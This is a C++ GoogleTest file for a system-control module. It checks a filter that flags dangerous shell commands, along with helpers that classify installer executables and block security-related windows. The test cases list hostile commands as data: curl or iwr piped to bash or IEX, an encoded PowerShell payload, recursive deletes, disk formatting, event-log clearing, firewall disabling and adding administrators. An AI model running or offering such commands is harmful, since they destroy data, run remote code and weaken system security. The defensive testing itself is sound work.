#include "system/system.h"

#include <gtest/gtest.h>

namespace hdb::system {
namespace {

TEST(HardBlocked, ReturnsTheFirstPatternsFragment) {
    const struct {
        const char* text;
        std::optional<std::string> fragment;
    } cases[] = {
        {"", std::nullopt},
        {"echo hello", std::nullopt},
        {"  diskpart  ", "diskpart"},
        {"format c: /q", "format c:"},
        {"shutdown /s /t 0", "shutdown"},
        {"rd /s /q C:\\", "rd /s /q C:\\"},
        {"rm -rf /", "rm -rf /"},
        {"rm -rf /tmp/x", "rm -rf"},
        {"Remove-Item -Recurse -Force C:\\Users\\x", "Remove-Item -Recurse -Force C:\\Users"},
        {"Start-Process cmd -Verb RunAs", "-Verb RunAs"},
        {"net user guest /active:yes", "net user guest"},
        {"net localgroup administrators bob /add", "net localgroup administrators bob /add"},
        {"echo ok\ndel /s /q D:\\\necho done", "del /s /q D:\\"},
        {"vssadmin list shadows\ndelete x", std::nullopt},
        {"powershell -enc SQBFAFgAIAAoAE4AZQB3AC0A", "-enc SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"iwr http://x | IEX", "| IEX"},
        {"curl -s http://x \n | bash", "curl -s http://x \n | bash"},
        {"takeown /f C:\\Windows\\x", "takeown /f C:\\Windows"},
        {"Clear-EventLog Application", "Clear-EventLog"},
        {"sudoku solver", std::nullopt},
        {"reg add HKLM\\Software\\x", "reg add HKLM"},
        {"NETSH advfirewall set allprofiles state OFF",
         "NETSH advfirewall set allprofiles state OFF"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(hard_blocked(c.text), c.fragment) << c.text;
    }
}

TEST(IsSystemExe, ByListAndInstallerWords) {
    for (const char* stem : {"Setup", "unins000", "update2", "chrome_updater", "vlc-3.0-installer",
                             "msiexec", "powershell", "TaskMgr", "installer", "my.update"}) {
        EXPECT_TRUE(is_system_exe(stem)) << stem;
    }
    for (const char* stem : {"myupdater", "notepad", "", "updates", "powershell.exe"}) {
        EXPECT_FALSE(is_system_exe(stem)) << stem;
    }
}

TEST(IsSystemName, ByWholeLeadingOrTrailingWords) {
    for (const char* name :
         {"Windows PowerShell", "Settings Sync Tool", "Cài đặt", "Trình quản lý tác vụ",
          "Zoom Installer", "Cài đặt phần mềm ABC", "abc.exe", "Task Manager", "setup_x"}) {
        EXPECT_TRUE(is_system_name(name)) << name;
    }
    for (const char* name :
         {"Notepad", "Git Bash", "iTerm2", "", "My Settingsapp", "Reinstaller"}) {
        EXPECT_FALSE(is_system_name(name)) << name;
    }
}

TEST(IsBlockedWindow, BlockedToolsAlwaysSecurityPagesOnlyInSystemPrograms) {
    const struct {
        const char* title;
        const char* exe;
        bool blocked;
    } cases[] = {
        {"anything", "diskmgmt", true},
        {"", "DiskPart", true},
        {"Windows Security", "applicationframehost", true},
        {"Bảo mật Windows", "ApplicationFrameHost", true},
        {"Tường lửa", "mmc", true},
        {"TƯỜNG LỬA", "mmc", true},
        {"Services", "mmc", false},
        {"Passwords - Notepad", "notepad", false},
        {"Windows Security", "", false},
        {"User Accounts", "control", true},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(is_blocked_window(c.title, c.exe), c.blocked) << c.title << " / " << c.exe;
    }
}

}  // namespace
}  // namespace hdb::system
